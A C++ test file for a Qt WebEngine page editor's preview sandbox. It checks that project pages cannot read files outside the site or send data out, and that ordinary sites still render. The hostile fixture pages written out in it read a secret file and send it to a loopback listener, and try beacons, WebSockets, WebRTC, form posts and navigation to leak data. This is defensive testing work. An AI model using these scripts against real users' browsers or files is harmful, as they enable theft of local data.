// What a page reaches in the views of the page editor: a hostile page of the project shown in the
// real preview (a real click on the tab) and in the editor, real HTTP (TCP) and UDP listeners on
// loopback where its data would go, a secret file and a page beside the working folder, and the
// program's own files in the preview folder. A real site's pictures, style sheet, frames and
// rollover still show.
#include "Platform/Html/Browser.h"
#include "Platform/Html/Document.h"
#include "Platform/Html/Element.h"
#include "Platform/Html/ElementCollection.h"
#include "Platform/Html/HtmlEditor.h"
#include "Platform/Ui/ModalDialogs.h"
#include "cvProj/Page.h"
#include "cvProj/Project.h"
#include "cvProj/ProjectConstants.h"
#include "editor/FrameBlock.h"
#include "editor/frmDocument.h"
#include "support/EditorFixture.h"
#include "support/LoopbackListeners.h"
#include "support/TestEnvironment.h"
#include "support/UrlRecorder.h"
#include "support/WaitUntil.h"

#include <QBuffer>
#include <QImage>
#include <QMouseEvent>
#include <QSignalSpy>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <gtest/gtest.h>

using TamselEditor::frmDocument;

namespace {

// Encodes a solid picture in memory whose width serves as its identity. The tests read
// naturalWidth to tell which file is shown: 3 is site.png, 4 last.png, 5 over.png, 6 the picture
// outside the site, 7 the thumbnail. Keep these widths distinct, or a check could pass on the
// wrong picture.
QByteArray pngOf(int width) {
    QImage image(width, 2, QImage::Format_RGB32);
    image.fill(Qt::blue);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    // A buffer has no file name to take a format from, so the format is named here.
    image.save(&buffer, "PNG");
    return bytes;
}

// SetUp() lays out files inside and beside the preview folder, filled() puts their addresses into
// a page, and the helpers open that page and read back what it did. A page reports through the
// text of its elements, pictures through their natural width, and the listeners show what left the
// program.
class PreviewRequestsTest : public EditorTesting::EditorTest {
protected:
    void SetUp() override {
        EditorTest::SetUp();
        // The listeners start before the files are written, because outside.htm below carries
        // their address. A failed assertion here ends SetUp(), and the framework then skips the
        // test body.
        ASSERT_TRUE(listeners.start());
        secret = env->path(QStringLiteral("outside/secret.txt"));
        TamselTest::writeFile(secret, "SECRET-OUTSIDE-THE-SITE");
        // A page a download or a hostile theme put beside the working folder: shown, it would read
        // the secret and send it to the listener.
        outsidePage = env->path(QStringLiteral("outside/outside.htm"));
        // The request is synchronous, so responseText is filled by the next statement. If this
        // page ever ran and could read the file, the listener would hear
        // /stolen?SECRET-OUTSIDE-THE-SITE.
        TamselTest::writeFile(outsidePage,
                              "<html><body>OUTSIDE<script>var x = new XMLHttpRequest(); x.open('GET', '" +
                                  QUrl::fromLocalFile(secret).toEncoded() +
                                  "', false); x.send(); new Image().src = '" + listeners.address("/stolen?") +
                                  "' + encodeURIComponent(x.responseText);</script></body></html>");
        outsidePicture = env->path(QStringLiteral("outside/picture.png"));
        TamselTest::writeFile(outsidePicture, pngOf(6));
        // The names of the two files below are built from the Guid, so it must not be empty. A
        // Guid that the project already has is kept.
        if (project().Guid().isEmpty())
            project().setGuid(QStringLiteral("A1B2C3D4E5F60718293A4B5C6D7E8F90"));
        // This file lies in the preview folder itself, next to files that the page may read. The
        // tests expect it to be refused while media/site.txt is read, so being in the folder is
        // not enough.
        notice = preview() + QLatin1Char('/') + project().Guid() + QStringLiteral("_email.xml");
        TamselTest::writeFile(notice, "<EMAIL><TO>friend@example.org</TO></EMAIL>");
        // The file holds a real picture despite being one of the program's own, so that a failure
        // to load comes from the refusal and not from unreadable data.
        thumbnail = preview() + QStringLiteral("/~ct") + project().Guid() + QStringLiteral(".jpg");
        TamselTest::writeFile(thumbnail, pngOf(7));
        // The site's own files are the counterpart to the refused ones: they must still load,
        // which shows that a refusal elsewhere is not just a preview that loads nothing.
        TamselTest::writeFile(preview() + QStringLiteral("/media/site.txt"), "SITE-TEXT");
        TamselTest::writeFile(preview() + QStringLiteral("/media/site.png"), pngOf(3));
        TamselTest::writeFile(preview() + QStringLiteral("/media/over.png"), pngOf(5));
        TamselTest::writeFile(preview() + QStringLiteral("/media/last.png"), pngOf(4));
    }

    // The page's text with its place holders filled in.
    QByteArray filled(QByteArray html) const {
        // The address is taken without a trailing slash, since the pages append paths such as
        // /image themselves. The array is a copy, so the caller's text keeps its place holders.
        html.replace("{LISTENER}", listeners.address(""));
        html.replace("{UDP}", QByteArray::number(listeners.udpPort()));
        html.replace("{SECRET}", QUrl::fromLocalFile(secret).toEncoded());
        // The closing brace is part of the name searched for, so this does not touch
        // {OUTSIDE_PICTURE}, which is replaced further down.
        html.replace("{OUTSIDE}", QUrl::fromLocalFile(outsidePage).toEncoded());
        html.replace("{NOTICE}", QUrl::fromLocalFile(notice).toEncoded());
        html.replace("{THUMBNAIL}", QUrl::fromLocalFile(thumbnail).toEncoded());
        html.replace("{OUTSIDE_PICTURE}", QUrl::fromLocalFile(outsidePicture).toEncoded());
        return html;
    }

    // The page's window, opened with a click on its node.
    frmDocument* pageOf(const QByteArray& html) {
        // The page is added before the project is shown, so that its node is there to click. The
        // result can be null, and callers assert on it before using it.
        addPage(QStringLiteral("W0001"), QStringLiteral("Page"), QStringLiteral("page_1.htm"), filled(html));
        showProject();
        return openByClick(EditorTesting::kHome);
    }

    // The preview shown with a click on its tab.
    void showPreview(frmDocument& window) {
        // The position is in twips. 2000 lies in the third tab, 1560 to 2400, which is the Preview
        // at skill levels 1 and 2; for a beginner the Preview is the second tab.
        clickTab(window, 2000);
        EXPECT_EQ(window.CurrentViewState(), 3);
        // The load is over after this, but what the page's scripts started may still be under way.
        // That is why the checks poll instead of reading once.
        window.docBrowser->waitWhileBusy();
    }

    // Opens the page and shows its preview in one go. A test that must watch signals during the
    // load calls pageOf() and showPreview() itself, with its spy made in between.
    frmDocument* previewOf(const QByteArray& html) {
        frmDocument* window = pageOf(html);
        // A null window is passed on, so that the caller's assertion reports it.
        if (window)
            showPreview(*window);
        return window;
    }

    // The text a script left in the element, once it is no longer "waiting".
    QString outcome(frmDocument& window, const char* id) {
        QString text;
        // The result of the wait is not looked at: on a timeout the last text read is returned,
        // "waiting" or empty, and the caller's comparison fails showing it. The element is looked
        // up anew in every round because it may not exist yet.
        TamselTest::waitUntil([&] {
            const Platform::Html::ElementPtr element = HtmlTest::byId(*window.docBrowser, QLatin1String(id));
            text = element ? element->innerText() : QString();
            return !text.isEmpty() && text != QLatin1String("waiting");
        });
        return text;
    }

    // Gives -1 if there is no such element, 0 if the image is there but has no decoded picture,
    // and otherwise the picture's own width in pixels. Attributes such as width=40 do not change
    // it.
    static int naturalWidth(Platform::Html::HtmlView& view, const char* id) {
        const Platform::Html::ElementPtr image = HtmlTest::byId(view, QLatin1String(id));
        return image ? image->property(QStringLiteral("naturalWidth")).toInt() : -1;
    }

    // Runs the script in the program's own script world of the preview and gives its value.
    static QVariant evaluate(Platform::Html::HtmlView& view, const QString& script) {
        QVariant value;
        // A separate flag is needed because a script may well answer with an invalid or empty
        // value, which would look like no answer yet.
        bool answered = false;
        // The answer comes later through the event loop, so the function waits for the callback
        // before it returns the value. The application world shares the document with the page's
        // scripts but not their variables.
        view.page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& v) {
            value = v;
            answered = true;
        });
        EXPECT_TRUE(TamselTest::waitUntil([&] { return answered; }));
        return value;
    }

    // A real mouse move onto the element, as a user points at it.
    static void pointAt(Platform::Html::HtmlView& view, const char* id) {
        const Platform::Html::ElementPtr element = HtmlTest::byId(view, QLatin1String(id));
        // A fatal assertion returns from this helper alone; the calling test goes on and then
        // fails at its own wait for the rollover.
        ASSERT_TRUE(element);
        // The rectangle is relative to the visible part of the page, in CSS pixels. These match
        // the widget's coordinates as long as the view is not zoomed.
        const QVariantMap rect = element->invoke(QStringLiteral("getBoundingClientRect")).toMap();
        const QPointF centre(
            rect.value(QStringLiteral("x")).toDouble() + rect.value(QStringLiteral("width")).toDouble() / 2,
            rect.value(QStringLiteral("y")).toDouble() + rect.value(QStringLiteral("height")).toDouble() / 2);
        // The web view takes its input through a child widget, its focus proxy. An event sent to
        // the view itself would not reach the page.
        QWidget* target = view.view()->focusProxy();
        ASSERT_NE(target, nullptr);
        // No button is held, so the page sees plain hovering. The page's handler runs after
        // sendEvent() has returned, so callers wait for its effect.
        QMouseEvent move(QEvent::MouseMove, centre, target->mapToGlobal(centre), Qt::NoButton, Qt::NoButton,
                         Qt::NoModifier);
        QCoreApplication::sendEvent(target, &move);
    }

    TamselTest::LoopbackListeners listeners;
    // These are file paths, not addresses. They are set in SetUp(), and filled() and the tests
    // turn them into file URLs where a page or a signal needs one.
    QString secret;
    QString outsidePage;
    QString outsidePicture;
    QString notice;
    QString thumbnail;
};

// The page's scripts try every way to read what lies outside the site and the program's own
// files, and to send what they have (the preview's own address at least) to the listener. They
// read the site's file only; nothing reaches either listener; the site's pictures and the
// rollover work.
TEST_F(PreviewRequestsTest, APreviewReadsOnlyItsSiteAndSendsNothing) {
    // The page is opened in the editor first, without the preview, so that the spy below can be
    // connected before the scripts run. Each attempt has a paragraph that starts as "waiting" and
    // is overwritten by its load or error handler. The beacon and the socket report nothing in the
    // page; the listeners answer for them.
    frmDocument* window = pageOf(R"html(<html><head><title>Hostile</title><script>
var L = '{LISTENER}';
var data = encodeURIComponent(location.href);
function put(id, text) { document.getElementById(id).textContent = text; }
function read(url, id) {
  var x = new XMLHttpRequest();
  x.onload = function () { put(id, 'read:' + x.responseText); };
  x.onerror = function () { put(id, 'refused'); };
  try { x.open('GET', url); x.send(); } catch (e) { put(id, 'refused'); }
}
function loading(id, element) {
  element.addEventListener('load', function () { put(id, 'loaded'); });
  element.addEventListener('error', function () { put(id, 'refused'); });
  return element;
}
function framed(src) {
  var f = document.createElement('iframe');
  f.src = src;
  document.body.appendChild(f);
}
window.onload = function () {
  read('media/site.txt', 'site');
  read('{SECRET}', 'secret');
  read('{NOTICE}', 'notice');
  fetch('{SECRET}').then(function (r) { return r.text(); })
    .then(function (t) { put('fetched', 'read:' + t); }, function () { put('fetched', 'refused'); });
  loading('thumbnail', new Image()).src = '{THUMBNAIL}';
  loading('image', new Image()).src = L + '/image?' + data;
  var script = loading('script', document.createElement('script'));
  script.src = L + '/script?' + data;
  document.head.appendChild(script);
  var style = loading('style', document.createElement('link'));
  style.rel = 'stylesheet';
  style.href = L + '/style?' + data;
  document.head.appendChild(style);
  var video = loading('video', document.createElement('video'));
  video.src = L + '/video?' + data;
  document.body.appendChild(video);
  import(L + '/module.js?' + data).then(function () { put('module', 'loaded'); },
                                          function () { put('module', 'refused'); });
  framed(L + '/frame?' + data);
  framed('{OUTSIDE}');
  framed('{NOTICE}');
  var x = new XMLHttpRequest();
  x.onload = function () { put('post', 'sent'); };
  x.onerror = function () { put('post', 'refused'); };
  try { x.open('POST', L + '/xhr'); x.send(data); } catch (e) { put('post', 'refused'); }
  navigator.sendBeacon(L + '/beacon', data);
  try { new WebSocket('ws' + L.substring(4) + '/socket'); } catch (e) {}
  try {
    var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:{UDP}'}]});
    pc.createDataChannel('d');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
    put('peer', 'made');
  } catch (e) { put('peer', 'none'); }
  var bg = document.getElementById('bg');
  bg.style.backgroundImage = 'url(' + L + '/background?' + data + ')';
  put('background', getComputedStyle(bg).backgroundImage ? 'styled' : 'unstyled');
  bg.getBoundingClientRect();
  // Asked for last: what the attempts asked for has been asked by the time it shows.
  loading('last', new Image()).src = 'media/last.png';
};
</script></head><body>
<img id=picture src="media/site.png">
<img id=rollover src="media/site.png" width=40 height=40 onmouseover="this.src='media/over.png'">
<p id=site>waiting</p><p id=secret>waiting</p><p id=notice>waiting</p><p id=fetched>waiting</p>
<p id=thumbnail>waiting</p><p id=image>waiting</p><p id=script>waiting</p><p id=style>waiting</p>
<p id=video>waiting</p><p id=module>waiting</p>
<p id=post>waiting</p><p id=peer>waiting</p><p id=background>waiting</p><p id=last>waiting</p>
<div id=bg style="width:20px;height:20px"></div>
</body></html>)html");
    ASSERT_TRUE(window);
    // The frames are requested from window.onload, so a spy made after the preview is shown could
    // miss their refusals.
    QSignalSpy refused(window->docBrowser, &Platform::Html::HtmlView::navigationRefused);
    showPreview(*window);

    // A successful read comes first: it proves that the page's scripts ran and that requests work
    // at all, which gives the "refused" results below their meaning.
    EXPECT_EQ(outcome(*window, "site"), QStringLiteral("read:SITE-TEXT"));
    // Two results are not plain refusals. "none" means that making the peer connection threw, and
    // "styled" says merely that the background was set; whether its picture was requested shows at
    // the listener. "last" must load, being one of the site's pictures.
    const struct {
        const char* id;
        const char* expected;
    } attempts[] = {
        {"secret", "refused"}, {"notice", "refused"}, {"fetched", "refused"}, {"thumbnail", "refused"},
        {"image", "refused"},  {"script", "refused"}, {"style", "refused"},   {"video", "refused"},
        {"module", "refused"}, {"post", "refused"},   {"peer", "none"},       {"background", "styled"},
        {"last", "loaded"},
    };
    for (const auto& attempt : attempts)
        EXPECT_EQ(outcome(*window, attempt.id), QLatin1String(attempt.expected)) << attempt.id;
    // The frames: a server's page, the page outside the site and the program's own file.
    const auto refusedFrame = [&](const QUrl& url) {
        // The signals are searched in full because the order of the frames is not fixed. The query
        // is dropped since the server's frame carries the page's data: /frame?file... is compared
        // as /frame.
        return TamselTest::waitUntil([&] {
            for (const QList<QVariant>& signal : refused)
                if (signal.at(0).toUrl().adjusted(QUrl::RemoveQuery) == url)
                    return true;
            return false;
        });
    };
    EXPECT_TRUE(refusedFrame(QUrl(QString::fromLatin1(listeners.address("/frame")))));
    EXPECT_TRUE(refusedFrame(QUrl::fromLocalFile(outsidePage)));
    EXPECT_TRUE(refusedFrame(QUrl::fromLocalFile(notice)));
    EXPECT_EQ(naturalWidth(*window->docBrowser, "picture"), 3);
    // The image starts with site.png, 3 wide, and its handler changes it to over.png, 5 wide. The
    // fixed size of 40 by 40 gives the pointer a box to hit whatever the picture's size.
    pointAt(*window->docBrowser, "rollover");
    EXPECT_TRUE(TamselTest::waitUntil([&] { return naturalWidth(*window->docBrowser, "rollover") == 5; }))
        << "the rollover did not run";
    // This comes last, after the attempts have reported, so that the list covers them all.
    EXPECT_EQ(listeners.heardUntilNow(), QList<QByteArray>());
}

// The page tries to leave by itself: scripts (also run by a click of the user), a refresh, forms
// to a file and to a server. Each is refused and the preview stays on the page. A click on a link
// to a file outside the site says why it is not shown; one to a web address goes to the desktop's
// browser. Nothing reaches the listener, and the page outside the site never runs. A script that
// moves to another page of the site still does.
TEST_F(PreviewRequestsTest, APreviewGoesNowhereByItself) {
    // Made before the page is shown, so that a web address handed to the desktop at any point of
    // the test ends up in its list.
    TamselTest::UrlRecorder desktop;
    const QString nextPage = preview() + QStringLiteral("/page_2.htm");
    TamselTest::writeFile(nextPage, "<html><body><p id=next>next page</p></body></html>");
    frmDocument* window = previewOf(R"html(<html><head><title>Wanderer</title></head><body>
<p id=stay>staying</p>
<button id=script onclick="location.href = '{OUTSIDE}'">script</button>
<button id=refresh onclick="var m = document.createElement('meta'); m.httpEquiv = 'refresh';
  m.content = '0;url={OUTSIDE}?refresh'; document.head.appendChild(m)">refresh</button>
<form id=fileform action="{OUTSIDE}" method=get><input name=q value=form></form>
<button id=formfile onclick="document.getElementById('fileform').submit()">file form</button>
<form id=webform action="{LISTENER}/form" method=post><input name=q value=form></form>
<button id=formweb onclick="document.getElementById('webform').submit()">web form</button>
<button id=away onclick="location.href = '{LISTENER}/away'">away</button>
<button id=clicked onclick="document.getElementById('weblink').click()">scripted click</button>
<a id=outlink href="{OUTSIDE}">outside</a> <a id=weblink href="{LISTENER}/web">web</a>
<button id=inside onclick="location.href = 'page_2.htm'">inside</button>
</body></html>)html");
    ASSERT_TRUE(window);
    Platform::Html::Browser& preview = *window->docBrowser;
    // Kept to compare with at the end, after the refused attempts.
    const QString shown = preview.CurrentDocumentPath();
    // Connecting after the load is enough here, because this page tries nothing until one of its
    // buttons is clicked.
    QSignalSpy refused(&preview, &Platform::Html::HtmlView::navigationRefused);
    const QUrl outside = QUrl::fromLocalFile(outsidePage);
    const QUrl web(QString::fromLatin1(listeners.address("/web")));
    // The targets are the full addresses the engine asks for. A GET form puts its field into the
    // query, giving ?q=form, while a POST form sends it in the body, so /form stays bare. The
    // refresh has a query of its own to tell it from the script's attempt at the same file.
    const struct {
        const char* button;
        QUrl target;
    } attempts[] = {
        {"script", outside},
        {"refresh", QUrl(outside.toString() + QStringLiteral("?refresh"))},
        {"formfile", QUrl(outside.toString() + QStringLiteral("?q=form"))},
        {"formweb", QUrl(QString::fromLatin1(listeners.address("/form")))},
        {"away", QUrl(QString::fromLatin1(listeners.address("/away")))},
        {"clicked", web},
    };
    for (const auto& attempt : attempts) {
        // Emptied for each button, so that a match below belongs to this click and not to an
        // earlier one.
        refused.clear();
        HtmlTest::click(preview, HtmlTest::byId(preview, QLatin1String(attempt.button)));
        // This is fatal, unlike the check after it: without the refusal the preview may have left
        // the page, and the remaining buttons would be gone.
        ASSERT_TRUE(TamselTest::waitUntil([&] {
            return !refused.isEmpty() && refused.last().at(0).toUrl() == attempt.target;
        })) << attempt.button;
        EXPECT_TRUE(HtmlTest::byId(preview, QStringLiteral("stay"))) << attempt.button;
    }

    // The answer is arranged before the click, because the message appears in response to it.
    responder.expectMessage(Platform::Ui::vbOK, QStringLiteral("It is not a file of the web site."));
    HtmlTest::click(preview, HtmlTest::byId(preview, QStringLiteral("outlink")));
    ASSERT_TRUE(TamselTest::waitUntil([&] { return !responder.asked().isEmpty(); }));
    EXPECT_TRUE(responder.asked().last().text.contains(QStringLiteral("'outside.htm' can not be shown")));

    HtmlTest::click(preview, HtmlTest::byId(preview, QStringLiteral("weblink")));
    ASSERT_TRUE(TamselTest::waitUntil([&] { return !desktop.opened.isEmpty(); }));
    // The list must hold the address once. Had the scripted click of the "clicked" button reached
    // the desktop as well, it would be there twice.
    EXPECT_EQ(desktop.opened, QList<QUrl>{web}) << "only the link the user clicked";

    EXPECT_FALSE(preview.Busy());
    EXPECT_EQ(preview.CurrentDocumentPath(), shown);
    EXPECT_TRUE(HtmlTest::byId(preview, QStringLiteral("stay")));
    EXPECT_EQ(listeners.heardUntilNow(), QList<QByteArray>());

    // Moving to the next page is tried last because it replaces the page that the earlier checks
    // rely on. The spy is new, so completions from before do not count.
    QSignalSpy complete(&preview, &Platform::Html::HtmlView::DocumentComplete);
    HtmlTest::click(preview, HtmlTest::byId(preview, QStringLiteral("inside")));
    ASSERT_TRUE(TamselTest::waitUntil(
        [&] { return !complete.isEmpty() && preview.CurrentDocumentPath() == nextPage; }));
    EXPECT_TRUE(HtmlTest::byId(preview, QStringLiteral("next")));
}

// A real site previews whole: its pictures, its style sheet and the picture it names, a frame with
// a picture of its own, a rollover; and a frames page shows both its frames.
TEST_F(PreviewRequestsTest, ARealSiteStillPreviewsWithPicturesStylesFramesAndRollovers) {
    // The picture's address is relative to the style sheet, which lies in the preview folder, so
    // it means media/over.png there. The banner has a size of its own because an empty box would
    // paint no background.
    TamselTest::writeFile(
        preview() + QStringLiteral("/site.css"),
        "p.styled { color: rgb(0, 128, 0); }\n"
        "div.banner { width: 30px; height: 10px; background-image: url(media/over.png); }\n");
    TamselTest::writeFile(preview() + QStringLiteral("/inner.htm"),
                          "<html><body><p id=inner>in the frame</p><img id=innerpic src=\"media/over.png\">"
                          "</body></html>");
    frmDocument* window = previewOf(R"html(<html><head><title>Site</title>
<link rel=stylesheet href="site.css"></head><body>
<p id=styled class=styled>green</p><div id=banner class=banner></div>
<img id=picture src="media/site.png">
<a href="javascript:void(0)"><img id=rollover src="media/site.png" width=40 height=40
  onmouseover="this.src='media/over.png'" onmouseout="this.src='media/site.png'"></a>
<iframe id=frame src="inner.htm"></iframe>
</body></html>)html");
    ASSERT_TRUE(window);
    Platform::Html::Browser& preview = *window->docBrowser;
    EXPECT_TRUE(TamselTest::waitUntil([&] { return naturalWidth(preview, "picture") == 3; }));
    // The colour is compared in the form a computed style gives it. Without the style sheet the
    // paragraph would have the default black, rgb(0, 0, 0).
    EXPECT_TRUE(TamselTest::waitUntil([&] {
        return evaluate(preview, QStringLiteral("getComputedStyle(document.getElementById('styled')).color"))
                   .toString() == QLatin1String("rgb(0, 128, 0)");
    }));
    // The style sheet's picture: the engine has it once an image of that address decodes at once.
    EXPECT_TRUE(TamselTest::waitUntil([&] {
        // The script gives false while the picture is not complete, which toInt() turns into 0, so
        // the wait goes on until the width of 5 comes back.
        return evaluate(preview,
                        QStringLiteral("(function () { var i = new Image(); i.src = 'media/over.png';"
                                       " return i.complete && i.naturalWidth; })()"))
                   .toInt() == 5;
    }));
    EXPECT_TRUE(TamselTest::waitUntil([&] {
        // Gives -1 while the frame's document or its image is missing and 0 while the picture is
        // still loading. Reading contentDocument also requires that the engine lets the page look
        // into the frame.
        return evaluate(preview, QStringLiteral("(function () { var d = document.getElementById('frame')"
                                                ".contentDocument; var p = d && d.getElementById('innerpic');"
                                                " return p ? p.naturalWidth : -1; })()"))
                   .toInt() == 5;
    })) << "the frame and its picture";
    pointAt(preview, "rollover");
    EXPECT_TRUE(TamselTest::waitUntil([&] { return naturalWidth(preview, "rollover") == 5; }))
        << "the rollover did not run";
}

TEST_F(PreviewRequestsTest, AFramesPagePreviewsBothFrames) {
    // Both frames use the same element name, pic, but different pictures, so the width alone tells
    // them apart: 3 for the top frame, 5 for the main one.
    TamselTest::writeFile(preview() + QStringLiteral("/top.htm"),
                          "<html><body><img id=pic src=\"media/site.png\"></body></html>");
    TamselTest::writeFile(preview() + QStringLiteral("/main.htm"),
                          "<html><body><img id=pic src=\"media/over.png\"></body></html>");
    const QString block = TamselEditor::FrameBlockStart +
                          QStringLiteral("\r\n<frameset name=\"Top\" rows=\"30%,*\">\r\n<frame name=\"top\" "
                                         "src=\"top.htm\">\r\n<frame name=\"main\" src=\"main.htm\">\r\n"
                                         "</frameset>\r\n") +
                          TamselEditor::FrameBlockEnd + QStringLiteral("\r\n");
    // The page is written the way the editor stores a frames page, with the frameset between its
    // start and end markers inside ordinary HTML.
    const QString page = TamselEditor::WriteFrameBlock(
        block,
        QStringLiteral("<html><head><title>Frames</title></head>\r\n<body><p>none</p></body>\r\n</html>"));
    const auto frames = addPage(QStringLiteral("W0001"), QStringLiteral("Frames"),
                                QStringLiteral("page_1.htm"), page.toUtf8());
    // The style is set before the project is shown and the page opened, so that the window finds a
    // frames page from the start.
    frames->setStyle(cvProj::PageStyleConstants::cvFrame);
    showProject();
    frmDocument* window = openByClick(EditorTesting::kHome);
    ASSERT_TRUE(window);
    clickTab(*window, 2000);
    Platform::Html::Browser& preview = *window->docBrowser;
    preview.waitWhileBusy();
    for (int frame : {0, 1})
        EXPECT_TRUE(TamselTest::waitUntil([&] {
            // The frames are indexed in document order, so 0 is top.htm and 1 is main.htm. The
            // script gives -1 until the frame and its image exist.
            return evaluate(preview, QStringLiteral("(function () { var f = window.frames[%1];"
                                                    " var p = f && f.document.getElementById('pic');"
                                                    " return p ? p.naturalWidth : -1; })()")
                                         .arg(frame))
                       .toInt() == (frame == 0 ? 3 : 5);
        })) << "frame "
            << frame;
}

// The editor shows the site's pictures, and neither a picture of a server nor a file outside the
// site; nothing reaches the listener.
TEST_F(PreviewRequestsTest, TheEditorShowsOnlyTheSitesPictures) {
    // The images stand in a fixed order, with one of the site's own pictures first and another
    // last, so that the refused ones lie between two that must load.
    addPage(QStringLiteral("W0001"), QStringLiteral("Page"), QStringLiteral("page_1.htm"),
            filled("<html><body><img id=site src=\"media/site.png\"><img id=web src=\"{LISTENER}/web.png\">"
                   "<img id=own src=\"{THUMBNAIL}\"><img id=outside src=\"{OUTSIDE_PICTURE}\">"
                   "<iframe src=\"{OUTSIDE}\"></iframe>"
                   "<div style=\"width:9px;height:9px;background-image:url({LISTENER}/bg.png)\"></div>"
                   "<img id=last src=\"media/last.png\"></body></html>"));
    showProject();
    frmDocument* window = openByClick(EditorTesting::kHome);
    ASSERT_TRUE(window);
    // No tab is clicked here: the window opens in its editing view, whose control is checked
    // instead of the preview's.
    Platform::Html::HtmlEditor& editor = *window->docDHTMLEditor;
    EXPECT_TRUE(TamselTest::waitUntil([&] { return naturalWidth(editor, "site") == 3; }));
    EXPECT_TRUE(TamselTest::waitUntil([&] { return naturalWidth(editor, "last") == 4; }));
    // Checked after the last picture has loaded. The value must be 0, not -1: the elements stay in
    // the page and just show no picture. If let through, the thumbnail would give 7 and the
    // outside picture 6.
    for (const char* refused : {"web", "own", "outside"})
        EXPECT_EQ(naturalWidth(editor, refused), 0) << refused;
    // This also covers the background picture, which has no width to read, and the outside page in
    // the frame, whose script would call the listener if it ran.
    EXPECT_EQ(listeners.heardUntilNow(), QList<QByteArray>());
}

} // namespace
